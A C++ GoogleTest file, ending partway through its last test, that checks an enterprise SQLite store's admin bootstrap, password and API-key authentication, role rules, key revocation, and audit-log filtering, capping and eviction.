/*
 * Exercises EnterpriseDB, the on-disk store of organisations, users, API keys and the audit log,
 * both through its own calls and by reading its SQLite file over a second connection. The fixture
 * opens the store lazily in a per-test temporary folder, and reopen drops it and opens it again so
 * checks see only what reached the file. Tests cover first-admin bootstrap, password and key
 * authentication, role rules, the key lifecycle, audit filtering, capping and pruning, text bounds
 * and failed writes, then the AuditDrops summaries and the audit_csv export. Login stamps and
 * audit rows are queued, so several checks call flush before reading the file.
 */
#include "enterprise/enterprise_db.h"

#include <gtest/gtest.h>

#include <ctime>
#include <filesystem>
#include <stdexcept>
#include <thread>

#include "common/files.h"
#include "common/text.h"
#include "enterprise/roles.h"
#include "support/test_env.h"

namespace zirn::enterprise {
namespace {

namespace fs = std::filesystem;
using zirn::testing::ScopedEnv;

// Builds an AuditRecord from the five text fields the audit tests vary; every other field keeps
// its default. The parameters are taken by value and moved in.
AuditRecord row(std::string action, std::string resource, std::string detail, std::string username, std::string ip) {
  AuditRecord record;
  record.action = std::move(action);
  record.resource = std::move(resource);
  record.detail = std::move(detail);
  record.username = std::move(username);
  record.ip = std::move(ip);
  return record;
}

// CPU seconds this thread spends in `work` (immune to other load).
template <typename Work>
double thread_cpu_seconds(Work work) {
  // Uses the thread's own CPU clock, so time spent by other threads or processes stays out of the
  // figure. Seconds plus nanoseconds over 1e9: 2 s and 500000000 ns give 2.5.
  auto now = [] {
    timespec ts{};
    clock_gettime(CLOCK_THREAD_CPUTIME_ID, &ts);
    return static_cast<double>(ts.tv_sec) + static_cast<double>(ts.tv_nsec) / 1e9;
  };
  const double start = now();
  work();
  return now() - start;
}

// Each test gets its own folder, so stores never share a file across tests.
class EnterpriseDbTest : public ::testing::Test {
 protected:
  // Opens on first use, so a test can prepare the file through SQL before the store sees it. Later
  // calls return the same instance, which RacingBootstrapsMakeOneAdmin shares across threads.
  EnterpriseDB& db() {
    if (!db_) db_ = std::make_unique<EnterpriseDB>(dir_.path());
    return *db_;
  }
  // Resetting first destroys the old store before the new one opens, so the two instances never
  // hold the file at the same time. The new one starts from what is on disk, such as the audit row
  // count it takes when opening.
  void reopen() {
    db_.reset();
    db();
  }
  // A column read straight from the file.
  std::string column(const std::string& sql) {
    // A separate connection on the same file sees only what the store has committed, which is why
    // some tests flush before reading.
    Database raw(dir_.path() / "enterprise.db");
    Statement st = raw.prepare(sql);
    // "<no row>" marks an empty result, so a mismatch prints plainly instead of throwing.
    return st.step() ? st.column_text(0) : "<no row>";
  }
  std::int64_t count(const std::string& sql) {
    Database raw(dir_.path() / "enterprise.db");
    Statement st = raw.prepare(sql);
    // -1 stands for no row, a value no COUNT query returns, so a missing row fails any count
    // comparison.
    return st.step() ? st.column_int(0) : -1;
  }

  // The store puts its file, enterprise.db, inside this folder.
  TempDir dir_{"zirn-ent-db-"};
  std::unique_ptr<EnterpriseDB> db_;
};

// Constructing the store alone creates the schema but does not bootstrap it.
TEST_F(EnterpriseDbTest, OpensWithTheSchemaAndNeverMakesTheFolder) {
  EXPECT_FALSE(db().bootstrapped());
  EXPECT_EQ(count("SELECT COUNT(*) FROM sqlite_master WHERE type = 'table' AND name IN "
                  "('organizations', 'users', 'api_keys', 'audit_log')"),
            4);
  EXPECT_EQ(count("SELECT COUNT(*) FROM sqlite_master WHERE type = 'index' AND name IN "
                  "('idx_audit_ts', 'idx_audit_action', 'idx_api_keys_prefix')"),
            3);
  EXPECT_EQ(column("PRAGMA journal_mode"), "wal");
  // Masks the group bits: any group read, write or execute bit makes the result differ from none.
  EXPECT_EQ(fs::status(dir_.path() / "enterprise.db").permissions() & fs::perms::group_all, fs::perms::none);

  const fs::path missing = dir_.path() / "not-there";
  // The braces build a temporary that is destroyed at once; only the throw matters, and the folder
  // must still be absent afterwards.
  EXPECT_ANY_THROW(EnterpriseDB{missing});
  EXPECT_FALSE(fs::exists(missing));
}

TEST_F(EnterpriseDbTest, BootstrapPasswordComesFromArgumentThenSettingThenDefault) {
  struct Case {
    std::optional<std::string> argument;
    std::optional<std::string> env;
    std::string want;
  };
  // The order is argument, then ZIRN_ADMIN_PASSWORD, then "kelpo", with nullopt meaning no setting
  // at all. Empty or whitespace-only values count as absent, but a non-blank password is stored
  // exactly as given.
  const Case cases[] = {
      {std::nullopt, std::nullopt, "kelpo"},
      {std::nullopt, "from-env", "from-env"},
      {std::nullopt, "", "kelpo"},  // an empty setting counts as unset
      {"given", "from-env", "given"},
      {"", "from-env", "from-env"},  // an empty argument is no argument
      {std::nullopt, " \t", "kelpo"},  // nor is a blank one, anyone could type it
      {" ", "from-env", "from-env"},
      {" pw ", std::nullopt, " pw "},  // a password keeps its blanks
  };
  for (const Case& c : cases) {
    // Each case gets a fresh folder, so its bootstrap is always the first. ScopedEnv holds the
    // variable at the case's value only for this iteration.
    TempDir dir("zirn-ent-boot-");
    ScopedEnv env("ZIRN_ADMIN_PASSWORD", c.env);
    EnterpriseDB store(dir.path());
    BootstrapResult result = store.bootstrap(c.argument);
    ASSERT_FALSE(result.already_bootstrapped);
    EXPECT_TRUE(store.authenticate_password("admin", c.want)) << c.want;
    // Appending "x" shows that the exact password is needed and not just a prefix: with "kelpo"
    // wanted, "kelpox" must fail.
    EXPECT_FALSE(store.authenticate_password("admin", c.want + "x")) << c.want;
  }
}

TEST_F(EnterpriseDbTest, BootstrapMakesTheFirstAdminAndKeyOnce) {
  // An organisation "default" made before keeps its name.
  db().create_org("default", "Ours");
  // Bootstrap reuses an existing "default" organisation instead of failing or renaming it.
  BootstrapResult result = db().bootstrap("pw");
  EXPECT_EQ(result.org_id, "default");
  EXPECT_EQ(result.username, "admin");
  // The key is 53 characters long, and its first 16 characters are the prefix stored for lookup
  // and revocation.
  EXPECT_EQ(result.api_key.size(), 53u);
  EXPECT_EQ(result.key_prefix, result.api_key.substr(0, 16));
  EXPECT_TRUE(db().bootstrapped());
  EXPECT_EQ(column("SELECT name FROM organizations WHERE org_id = 'default'"), "Ours");
  EXPECT_EQ(column("SELECT role || '|' || org_id || '|' || IFNULL(last_login, 'null') FROM users"),
            "admin|default|null");
  EXPECT_EQ(column("SELECT name || '|' || IFNULL(permissions, 'null') || '|' || revoked || '|' || "
                   "IFNULL(last_used, 'null') FROM api_keys"),
            "bootstrap|null|0|null");
  // The table holds hash_api_key of the key, not the key itself.
  EXPECT_EQ(column("SELECT key_hash FROM api_keys"), hash_api_key(result.api_key));

  auto caller = db().authenticate_key(result.api_key);
  ASSERT_TRUE(caller);
  EXPECT_EQ(caller->role, "admin");
  EXPECT_EQ(caller->user_id, result.user_id);

  // A second bootstrap only reports that one was done; the checks after reopen show the flag comes
  // from the file, not from memory.
  EXPECT_TRUE(db().bootstrap("again").already_bootstrapped);
  reopen();
  EXPECT_TRUE(db().bootstrapped());
  EXPECT_TRUE(db().bootstrap().already_bootstrapped);
  EXPECT_EQ(count("SELECT COUNT(*) FROM users"), 1);
}

TEST_F(EnterpriseDbTest, RacingBootstrapsMakeOneAdmin) {
  // Opens the store before the threads start, because the lazy open in db() has no lock and must
  // not be raced.
  db();
  std::vector<std::thread> threads;
  // Atomic because up to four threads may increment it at the same time.
  std::atomic<int> made{0};
  for (int idx = 0; idx < 4; ++idx) {
    threads.emplace_back([&] {
      if (!db().bootstrap("pw").already_bootstrapped) ++made;
    });
  }
  for (auto& thread : threads) thread.join();
  EXPECT_EQ(made.load(), 1);
  EXPECT_EQ(count("SELECT COUNT(*) FROM users"), 1);
  EXPECT_EQ(count("SELECT COUNT(*) FROM api_keys"), 1);
}

TEST_F(EnterpriseDbTest, AuthenticationStampsUseAndLogin) {
  BootstrapResult boot = db().bootstrap("pw");
  EXPECT_EQ(column("SELECT IFNULL(last_used, 'null') FROM api_keys"), "null");
  ASSERT_TRUE(db().authenticate_key(boot.api_key));
  EXPECT_TRUE(db().list_api_keys().front().last_used);  // reads commit the queued stamp
  // The raw read confirms the stamp reached the file, not just the store's own view.
  EXPECT_NE(column("SELECT IFNULL(last_used, 'null') FROM api_keys"), "null");
  // A failed key check leaves the already-set stamp alone and returns nothing; so does an empty
  // key.
  EXPECT_FALSE(db().authenticate_key(boot.api_key + "x"));
  EXPECT_FALSE(db().authenticate_key(""));

  EXPECT_FALSE(db().authenticate_password("admin", "wrong"));
  // A wrong password stamps no login.
  EXPECT_EQ(column("SELECT IFNULL(last_login, 'null') FROM users"), "null");
  EXPECT_FALSE(db().authenticate_password("nobody", "pw"));
  EXPECT_FALSE(db().authenticate_password("Admin", "pw"));  // names are exact
  auto user = db().authenticate_password("admin", "pw");
  ASSERT_TRUE(user);
  EXPECT_EQ(user->org_id, "default");
  db().flush();  // queued with the audit rows
  const std::string login = column("SELECT last_login FROM users");
  // Timestamps are stored with an explicit "+00:00" offset.
  EXPECT_TRUE(login.ends_with("+00:00")) << login;
}

// A login for a name nobody has costs a full key derivation, like a wrong
// password: its time tells nothing about which names exist.
TEST_F(EnterpriseDbTest, UnknownNamesCostWhatWrongPasswordsCost) {
  // Gives the admin a password, so both measured calls fail for different reasons.
  db().bootstrap("pw");
  const double wrong_password = thread_cpu_seconds([&] { EXPECT_FALSE(db().authenticate_password("admin", "x")); });
  const double unknown_name = thread_cpu_seconds([&] { EXPECT_FALSE(db().authenticate_password("nobody", "x")); });
  // Only a lower bound: an unknown name must use more than a third of a wrong password's CPU time.
  // If a wrong password took 0.3 s, the unknown name must take over 0.1 s; the loose factor leaves
  // room for noise.
  EXPECT_GT(unknown_name, wrong_password / 3) << unknown_name << " s against " << wrong_password << " s";
}

TEST_F(EnterpriseDbTest, UsersAndTheirRoles) {
  db().bootstrap("pw");
  // With no role and no organisation given, the user becomes a viewer in "default", and ids start
  // with "user_".
  CreatedUser viewer = db().create_user("vera", "pw1");
  EXPECT_EQ(viewer.role, "viewer");
  EXPECT_EQ(viewer.org_id, "default");
  EXPECT_TRUE(viewer.user_id.starts_with("user_"));
  EXPECT_NO_THROW(db().create_user("Vera", "pw2"));  // case makes another name

  struct Refusal {
    std::function<void()> call;
    std::string message;
  };
  // Each call must throw std::invalid_argument with exactly this message. Organisation ids must be
  // 1 to 64 letters, digits, '_' or '-', so a space, 65 characters and the empty id are all
  // refused.
  const Refusal refusals[] = {
      {[&] { db().create_user("x", "pw", "Admin"); },
       "Invalid role: Admin. Must be one of ('viewer', 'editor', 'admin')"},
      {[&] { db().create_user("vera", "pw"); }, "Username 'vera' already exists"},
      {[&] { db().create_user("newbie", "pw", "viewer", "nowhere"); }, "Organization 'nowhere' does not exist"},
      {[&] { db().update_user_role(viewer.user_id, "root"); }, "Invalid role: root"},
      {[&] { db().create_org("default", "again"); }, "Organization 'default' already exists"},
      {[&] { db().create_org("a b", "spaces"); }, "Invalid organization id: use 1 to 64 letters, digits, '_' or '-'"},
      {[&] { db().create_org(std::string(65, 'a'), "long"); },
       "Invalid organization id: use 1 to 64 letters, digits, '_' or '-'"},
      {[&] { db().create_org("", "empty"); }, "Invalid organization id: use 1 to 64 letters, digits, '_' or '-'"},
  };
  // ADD_FAILURE records the missing refusal and moves on to the next case; an exception of another
  // type escapes and fails the whole test.
  for (const Refusal& refusal : refusals) {
    try {
      refusal.call();
      ADD_FAILURE() << "no refusal: " << refusal.message;
    } catch (const std::invalid_argument& error) {
      EXPECT_EQ(std::string(error.what()), refusal.message);
    }
  }
  // Three users are admin, vera and Vera, so none of the refused calls added one.
  EXPECT_EQ(count("SELECT COUNT(*) FROM users"), 3);

  EXPECT_TRUE(db().update_user_role(viewer.user_id, "editor"));
  // True means a user matched, even when the role was already the one asked for.
  EXPECT_TRUE(db().update_user_role(viewer.user_id, "editor"));  // matched, unchanged
  EXPECT_FALSE(db().update_user_role("user_nobody", "editor"));
  EXPECT_EQ(db().find_user(viewer.user_id)->role, "editor");

  db().create_org("team-2", "Team 2");
  db().create_user("tina", "pw", "viewer", "team-2");
  EXPECT_EQ(db().list_users("team-2").size(), 1u);
  // An empty organisation filter means no filter: all four users across both organisations.
  EXPECT_EQ(db().list_users("").size(), 4u);
  EXPECT_EQ(db().list_users().size(), 4u);
  EXPECT_TRUE(db().list_users("nowhere").empty());
  EXPECT_EQ(db().list_orgs().size(), 2u);
  // None of the usernames contains "salt" or "password", so any match could only come from a
  // stored field leaking into the listing.
  Json listed = to_json_list(db().list_users());
  EXPECT_EQ(dumps(listed).find("salt"), std::string::npos);
  EXPECT_EQ(dumps(listed).find("password"), std::string::npos);
}

TEST_F(EnterpriseDbTest, TheLastAdminStays) {
  BootstrapResult boot = db().bootstrap("pw");
  // Returns the refusal message, or "allowed" when the call does not throw. Only
  // std::invalid_argument is caught.
  auto refused = [&](const std::function<void()>& call) {
    try {
      call();
      return std::string("allowed");
    } catch (const std::invalid_argument& error) {
      return std::string(error.what());
    }
  };
  EXPECT_EQ(refused([&] { db().delete_user(boot.user_id); }), "The last admin can't be deleted");
  EXPECT_EQ(refused([&] { db().update_user_role(boot.user_id, "editor"); }), "The last admin can't be demoted");
  EXPECT_EQ(db().find_user(boot.user_id)->role, "admin");
  EXPECT_TRUE(db().authenticate_key(boot.api_key));  // its keys were not touched

  // With a second admin, the first may be demoted. That leaves the second as the only admin, who
  // then can't be deleted until the first is promoted again.
  CreatedUser second = db().create_user("root2", "pw", "admin");
  EXPECT_TRUE(db().update_user_role(boot.user_id, "editor"));
  EXPECT_EQ(refused([&] { db().delete_user(second.user_id); }), "The last admin can't be deleted");
  EXPECT_TRUE(db().update_user_role(boot.user_id, "admin"));
  EXPECT_TRUE(db().delete_user(second.user_id));
}

TEST_F(EnterpriseDbTest, KeysCreateListRevokeAndDieWithTheirUser) {
  BootstrapResult boot = db().bootstrap("pw");
  CreatedUser ed = db().create_user("ed", "pw", "editor");
  CreatedApiKey first = db().create_api_key(ed.user_id, "ci");
  // An empty permission list is stored as NULL, like no list; the count of 3 includes the
  // bootstrap key.
  CreatedApiKey second = db().create_api_key(ed.user_id, "laptop", "default", std::vector<std::string>{});
  EXPECT_EQ(first.prefix, first.api_key.substr(0, 16));
  EXPECT_EQ(count("SELECT COUNT(*) FROM api_keys WHERE permissions IS NULL"), 3);
  // Nothing enforces key permissions: asking for some is refused, never implied.
  EXPECT_THROW(db().create_api_key(ed.user_id, "ro", "default", std::vector<std::string>{"search", "read"}),
               std::invalid_argument);
  // Unknown users and organisations are named, and no key is made.
  struct Unknown {
    std::string user_id;
    std::string org_id;
    std::string want;
  };
  // Both cases throw UnknownReference with a message naming the missing id; no key is made, as the
  // count of 3 below confirms.
  for (const Unknown& c : {Unknown{"user_nobody", "default", "Unknown user_id: no user has the id 'user_nobody'"},
                           Unknown{ed.user_id, "nowhere", "Unknown org_id: no organization has the id 'nowhere'"}}) {
    try {
      db().create_api_key(c.user_id, "x", c.org_id);
      ADD_FAILURE() << c.want << ": accepted";
    } catch (const UnknownReference& error) {
      EXPECT_EQ(std::string(error.what()), c.want);
    }
  }

  auto keys = db().list_api_keys();
  ASSERT_EQ(keys.size(), 3u);
  // A listing exposes neither the key nor its hash.
  EXPECT_EQ(dumps(to_json_list(keys)).find(first.api_key), std::string::npos);
  EXPECT_EQ(dumps(to_json_list(keys)).find(hash_api_key(first.api_key)), std::string::npos);
  EXPECT_EQ(db().get_enterprise_stats().active_api_keys, 3);

  // Revocation goes by prefix; a prefix that matches nothing returns false.
  EXPECT_TRUE(db().revoke_api_key(first.prefix));
  EXPECT_TRUE(db().revoke_api_key(first.prefix));  // again: still matches
  EXPECT_FALSE(db().revoke_api_key("zirn_nope"));
  EXPECT_FALSE(db().authenticate_key(first.api_key));
  EXPECT_TRUE(db().authenticate_key(second.api_key));
  EXPECT_EQ(db().get_enterprise_stats().active_api_keys, 2);

  // Deleting ed also removes both of his keys, so a second delete finds no user and the listing
  // keeps only the bootstrap key.
  EXPECT_TRUE(db().delete_user(ed.user_id));
  EXPECT_FALSE(db().delete_user(ed.user_id));
  EXPECT_FALSE(db().authenticate_key(second.api_key));
  EXPECT_EQ(db().list_api_keys().size(), 1u);
  EXPECT_TRUE(db().authenticate_key(boot.api_key));
}

TEST_F(EnterpriseDbTest, AuditFiltersPagesAndPrunes) {
  const AuditRecord rows[] = {
      row("unauthorized", "", "GET /stats", "", "10.0.0.1"),
      row("GET /search", "/search", "status=200", "ann", "::1"),
      row("GET /search", "/search", "status=200", "bob", "::1"),
      row("POST /ingest", "/ingest", "status=403", "ann", "::1"),
  };
  for (const AuditRecord& entry : rows) db().log_audit(entry);
  struct Case {
    std::optional<std::string> action;
    std::optional<std::string> username;
    std::int64_t limit;
    std::int64_t offset;
    std::vector<std::string> want_details;  // newest first
  };
  // Results come newest first. Empty filters act like nullopt, a limit of 0 returns nothing, and a
  // limit of -1 returns every row past the offset: with offset 2 that is the two oldest. An offset
  // past the end returns nothing.
  const Case cases[] = {
      {std::nullopt, std::nullopt, 50, 0, {"status=403", "status=200", "status=200", "GET /stats"}},
      {"", "", 50, 0, {"status=403", "status=200", "status=200", "GET /stats"}},
      {"GET /search", std::nullopt, 50, 0, {"status=200", "status=200"}},
      {"GET /search", "ann", 50, 0, {"status=200"}},
      {std::nullopt, "ann", 1, 0, {"status=403"}},
      {std::nullopt, std::nullopt, 0, 0, {}},
      {std::nullopt, std::nullopt, -1, 2, {"status=200", "GET /stats"}},
      {std::nullopt, std::nullopt, 50, 10, {}},
      {"get /search", std::nullopt, 50, 0, {}},  // exact, case-sensitive
  };
  for (const Case& c : cases) {
    std::vector<std::string> details;
    for (const AuditEntry& entry : db().query_audit(c.action, c.username, c.limit, c.offset))
      details.push_back(entry.detail);
    EXPECT_EQ(details, c.want_details) << c.action.value_or("-") << " " << c.username.value_or("-");
  }
  AuditEntry newest = db().query_audit(std::nullopt, std::nullopt, 1, 0).front();
  EXPECT_EQ(newest.action, "POST /ingest");
  EXPECT_EQ(newest.resource, "/ingest");
  // The record set no organisation, so it is read back as the empty string.
  EXPECT_EQ(newest.org_id, "");
  EXPECT_TRUE(newest.timestamp.ends_with("+00:00"));
  EXPECT_EQ(db().get_enterprise_stats().audit_entries, 4);
}

TEST_F(EnterpriseDbTest, AuditKeepsTheNewestHundredThousand) {
  db();
  {
    // Fill to one below the cap straight through SQL, then reopen (the
    // store counts its rows when it opens).
    Database raw(dir_.path() / "enterprise.db");
    // One transaction around all the inserts makes the seed a single commit; reset lets the
    // statement be bound again for the next row.
    Transaction tx(raw);
    Statement insert = raw.prepare("INSERT INTO audit_log (timestamp, action, detail) VALUES ('t', 'seed', ?)");
    // Writing idx + 1 < AUDIT_MAX_ENTRIES seeds one row below the cap, with details "0" up to
    // AUDIT_MAX_ENTRIES - 2.
    for (std::size_t idx = 0; idx + 1 < AUDIT_MAX_ENTRIES; ++idx) {
      insert.bind(1, std::to_string(idx)).run();
      insert.reset();
    }
    tx.commit();
  }
  reopen();
  // This row fills the log to exactly the cap, so nothing is dropped and the oldest seed, "0",
  // remains.
  db().log_audit(row("fills", "", "last to fit", "", ""));
  EXPECT_EQ(db().get_enterprise_stats().audit_entries, static_cast<std::int64_t>(AUDIT_MAX_ENTRIES));
  EXPECT_EQ(count("SELECT MIN(CAST(detail AS INTEGER)) FROM audit_log WHERE action = 'seed'"), 0);
  // Past the cap, each new row evicts the oldest: seed "0" goes and the minimum becomes 1.
  db().log_audit(row("one more", "", "newest", "", ""));
  EXPECT_EQ(db().get_enterprise_stats().audit_entries, static_cast<std::int64_t>(AUDIT_MAX_ENTRIES));
  EXPECT_EQ(count("SELECT MIN(CAST(detail AS INTEGER)) FROM audit_log WHERE action = 'seed'"), 1);  // the first is gone
  EXPECT_EQ(db().query_audit(std::nullopt, std::nullopt, 1, 0).front().detail, "newest");
}

// A full log loses its oldest rows, but an admin's changes only when
// nothing else is left: no flood of other rows pushes them out. Refusals of
// the same routes and an ordinary caller's sign-out are not admin changes.
TEST_F(EnterpriseDbTest, AFullLogKeepsTheAdminsChanges) {
  db();
  struct Seeded {
    const char* action;
    const char* detail;
    bool kept;
  };
  // Rows marked kept must survive even though they are the oldest; the others are ordinary rows
  // despite their routes.
  const Seeded oldest[] = {
      {"POST /admin/users", "status=200", true},
      {"POST /admin/users", "forbidden (need admin, have viewer)", false},
      {"PATCH /admin/users/user_1", "status=404", true},
      {"POST /admin/logout", "status=200", false},
      {"GET /admin/users", "status=200", false},
      {"DELETE /sources", "status=200", true},
      {"DELETE /memory/m1", "status=200", false},
      {"POST /exec", "status=200", true},
  };
  const std::size_t seeded = std::size(oldest);
  {
    Database raw(dir_.path() / "enterprise.db");
    Transaction tx(raw);
    Statement insert = raw.prepare("INSERT INTO audit_log (timestamp, action, detail) VALUES ('t', ?, ?)");
    for (const Seeded& entry : oldest) {
      insert.bind(1, entry.action).bind(2, entry.detail).run();
      insert.reset();
    }
    // Fills the rest, so the seeded rows plus the seeds come to exactly AUDIT_MAX_ENTRIES.
    for (std::size_t idx = 0; idx + seeded < AUDIT_MAX_ENTRIES; ++idx) {
      insert.bind(1, "seed").bind(2, std::to_string(idx)).run();
      insert.reset();
    }
    tx.commit();
  }
  reopen();
  // Six new rows each evict one: first the four unkept seeded rows, then seeds "0" and "1".
  for (int idx = 0; idx < 6; ++idx) db().log_audit(row("GET /stats", "/stats", "status=200", "vera", "::1"));
  EXPECT_EQ(db().get_enterprise_stats().audit_entries, static_cast<std::int64_t>(AUDIT_MAX_ENTRIES));
  for (const Seeded& entry : oldest) {
    // The SQL is built from the table's own constants, none of which contains a quote.
    const std::int64_t left = count("SELECT COUNT(*) FROM audit_log WHERE action = '" + std::string(entry.action) +
                                    "' AND detail = '" + entry.detail + "'");
    EXPECT_EQ(left, entry.kept ? 1 : 0) << entry.action << " " << entry.detail;
  }
  // Six rows in: the four ordinary seeded rows and the two oldest seeds went.
  EXPECT_EQ(count("SELECT MIN(CAST(detail AS INTEGER)) FROM audit_log WHERE action = 'seed'"), 2);
}

// Rows without a login (refused for want of one, or failed logins) each
// keep to their share of the log, the oldest going first, however many
// addresses send them; other rows are not counted against it.
TEST_F(EnterpriseDbTest, RowsWithoutALoginKeepToTheirShare) {
  // Ten rows past the share, so the ten oldest of each kind must go.
  const std::size_t sent = AUDIT_SHARE_WITHOUT_LOGIN + 10;
  for (std::size_t idx = 0; idx < sent; ++idx) {
    // Spreads the rows over up to 250 × 250 addresses, so no per-address limit can explain the
    // cap; for example, idx 251 gives 10.1.1.1.
    const std::string ip = "10." + std::to_string(idx % 250) + "." + std::to_string(idx / 250 % 250) + ".1";
    db().log_audit(row("unauthorized", "", "GET /search", "", ip));
    db().log_audit(row("login", "/admin/login", "failed", "guess-" + std::to_string(idx), ip));
    // Signed-in rows go in at idx 0, 1000, 2000 and so on, which makes sent / 1000 + 1 of them;
    // none may be lost to the share.
    if (idx % 1000 == 0) db().log_audit(row("GET /search", "/search", "status=200", "ann", "::1"));
  }
  db().flush();
  const auto share = static_cast<std::int64_t>(AUDIT_SHARE_WITHOUT_LOGIN);
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action = 'unauthorized'"), share);
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action = 'login'"), share);
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE username = 'ann'"), static_cast<std::int64_t>(sent / 1000 + 1));
  // GLOB 'guess-?' matches one character after the dash, so only guess-0 to guess-9, the ten
  // oldest.
  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE username GLOB 'guess-?'"), 0);  // the oldest ten went
  EXPECT_EQ(db().query_audit("login", std::nullopt, 1, 0).front().username, "guess-" + std::to_string(sent - 1));
}

// A full log drops rows without a login first, then failed logins: a flood
// of either pushes out no signed-in caller's row and no login of a user.
TEST_F(EnterpriseDbTest, AFullLogDropsRowsWithoutALoginFirst) {
  db();
  struct Seeded {
    const char* action;
    const char* user_id;
    std::size_t rows;
  };
  const std::size_t few = 5;
  // Seeds 4 × few plus signed_in rows, which is AUDIT_MAX_ENTRIES - 1, leaving room for exactly
  // one new row.
  const std::size_t signed_in = AUDIT_MAX_ENTRIES - 1 - 4 * few;
  const Seeded oldest_first[] = {
      {"unauthorized", "", few},
      {"login", "", few},  // failed: no user
      {"login", "user_1", few},
      {"POST /admin/users", "user_1", few},
      {"GET /search", "user_2", signed_in},
  };
  {
    Database raw(dir_.path() / "enterprise.db");
    Transaction tx(raw);
    Statement insert =
        raw.prepare("INSERT INTO audit_log (timestamp, action, user_id, detail) VALUES ('t', ?, ?, 'status=200')");
    for (const Seeded& kind : oldest_first) {
      for (std::size_t idx = 0; idx < kind.rows; ++idx) {
        insert.bind(1, kind.action).bind(2, kind.user_id).run();
        insert.reset();
      }
    }
    tx.commit();
  }
  reopen();
  auto rows_of = [&](const std::string& action, const std::string& user_id) {
    return count("SELECT COUNT(*) FROM audit_log WHERE action = '" + action + "' AND user_id = '" + user_id + "'");
  };
  auto expect_users_rows_kept = [&](const char* when) {
    EXPECT_EQ(db().get_enterprise_stats().audit_entries, static_cast<std::int64_t>(AUDIT_MAX_ENTRIES)) << when;
    EXPECT_EQ(rows_of("GET /search", "user_2"), static_cast<std::int64_t>(signed_in)) << when;
    EXPECT_EQ(rows_of("login", "user_1"), static_cast<std::int64_t>(few)) << when;
    EXPECT_EQ(rows_of("POST /admin/users", "user_1"), static_cast<std::int64_t>(few)) << when;
  };
  // Guessed keys from many addresses.
  const std::size_t junk = 1000;
  // The first row fills the free slot; each of the other 999 then evicts the oldest unauthorized
  // row, so their count stays at few + 1.
  for (std::size_t idx = 0; idx < junk; ++idx) {
    db().log_audit(row("unauthorized", "", "GET /search", "", "10.0." + std::to_string(idx % 250) + ".1"));
  }
  db().flush();
  expect_users_rows_kept("after guessed keys");
  EXPECT_EQ(rows_of("login", ""), static_cast<std::int64_t>(few));
  // What room is left holds the newest junk.
  EXPECT_EQ(rows_of("unauthorized", ""), static_cast<std::int64_t>(1 + few));
  // The newest row comes from idx 999, so its address is 10.0.249.1.
  EXPECT_EQ(db().query_audit("unauthorized", std::nullopt, 1, 0).front().ip,
            "10.0." + std::to_string((junk - 1) % 250) + ".1");

  // Failed logins go next, and only after the other junk.
  for (std::size_t idx = 0; idx < 100; ++idx) {
    // The six unauthorized rows are evicted first. After that each failed login evicts the oldest
    // failed login, so they stay at 5 + 6 = 11.
    db().log_audit(row("login", "/admin/login", "failed", "guess-" + std::to_string(idx), "10.0.0.9"));
  }
  db().flush();
  expect_users_rows_kept("after failed logins");
  EXPECT_EQ(rows_of("unauthorized", ""), 0);
  EXPECT_EQ(rows_of("login", ""), static_cast<std::int64_t>(1 + 2 * few));
  EXPECT_EQ(db().query_audit("login", std::nullopt, 1, 0).front().username, "guess-99");
}

// Anyone may send a login name or a path: a row keeps a bounded part of
// each, cut by code points and marked, and never invalid UTF-8.
TEST_F(EnterpriseDbTest, ARowStoresABoundedPartOfEachText) {
  // 20 << 20 is 20,971,520 bytes, far past any bound.
  const std::string long_name(20u << 20, 'n');
  std::string accented;
  // Each "é" is two bytes, so a cut by bytes could split one; the bound counts code points.
  for (std::size_t idx = 0; idx < AUDIT_NAME_MAX_CODE_POINTS + 5; ++idx) accented += "é";
  const std::string long_path = "GET /" + std::string(50000, 'p');
  db().log_audit(row("login", "/admin/login", "failed", long_name, "10.0.0.1"));
  db().log_audit(row("login", "/admin/login", "failed", accented, "10.0.0.1"));
  db().log_audit(row("unauthorized", "", long_path, "", "10.0.0.1"));
  db().log_audit(row("unauthorized", "", "GET /\xff\xfe", std::string(AUDIT_NAME_MAX_CODE_POINTS, 'a'), "10.0.0.1"));
  // Newest first, so rows[3] is the long name and rows[0] is the last row logged.
  std::vector<AuditEntry> rows = db().query_audit();
  ASSERT_EQ(rows.size(), 4u);
  // Cut to one below the bound plus a "…" mark, which makes exactly AUDIT_NAME_MAX_CODE_POINTS
  // code points.
  EXPECT_EQ(rows[3].username, std::string(AUDIT_NAME_MAX_CODE_POINTS - 1, 'n') + "…");
  EXPECT_EQ(code_point_count(rows[2].username), AUDIT_NAME_MAX_CODE_POINTS);
  EXPECT_TRUE(rows[2].username.ends_with("éé…")) << rows[2].username;
  EXPECT_EQ(code_point_count(rows[1].detail), AUDIT_TEXT_MAX_CODE_POINTS);
  EXPECT_TRUE(rows[1].detail.starts_with("GET /ppp"));
  EXPECT_EQ(rows[0].detail, "GET /\xef\xbf\xbd\xef\xbf\xbd");  // repaired, not cut
  EXPECT_EQ(rows[0].username, std::string(AUDIT_NAME_MAX_CODE_POINTS, 'a'));  // at the bound: whole
  // The error_code overload does not throw when no WAL file exists; its size then counts as zero.
  std::error_code no_wal;
  const std::uintmax_t wal = fs::file_size(dir_.path() / "enterprise.db-wal", no_wal);
  // The database file and its WAL together stay under 1 MiB, though a 20 MiB name was logged.
  EXPECT_LT(fs::file_size(dir_.path() / "enterprise.db") + (no_wal ? 0 : wal), 1u << 20);
}

// Rows a failed write loses are not lost from view: a later batch writes
// their count, with the database's reason.
TEST_F(EnterpriseDbTest, RowsAFailedWriteLosesAreCountedInALaterRow) {
  db();
  {
    Database raw(dir_.path() / "enterprise.db");
    // The trigger makes every insert into audit_log abort with the given message.
    raw.exec("CREATE TRIGGER refuse_audit BEFORE INSERT ON audit_log BEGIN SELECT RAISE(ABORT, 'disk says no'); END");
  }
  ::testing::internal::CaptureStderr();
  for (const char* detail : {"one", "two", "three"}) db().log_audit(row("GET /search", "/search", detail, "ann", "::1"));
  try {
    db().flush();  // the audit thread may have met the failure first
  } catch (const SqliteError&) {
  }
  EXPECT_THROW(db().query_audit(), SqliteError);  // the report itself can't be written yet
  const std::string printed = ::testing::internal::GetCapturedStderr();
  EXPECT_NE(printed.find("could not be written"), std::string::npos) << printed;
  {
    Database raw(dir_.path() / "enterprise.db");
    // Once the trigger is gone, the next read writes the pending report.
    raw.exec("DROP TRIGGER refuse_audit");
  }
  std::vector<AuditEntry> rows = db().query_audit();
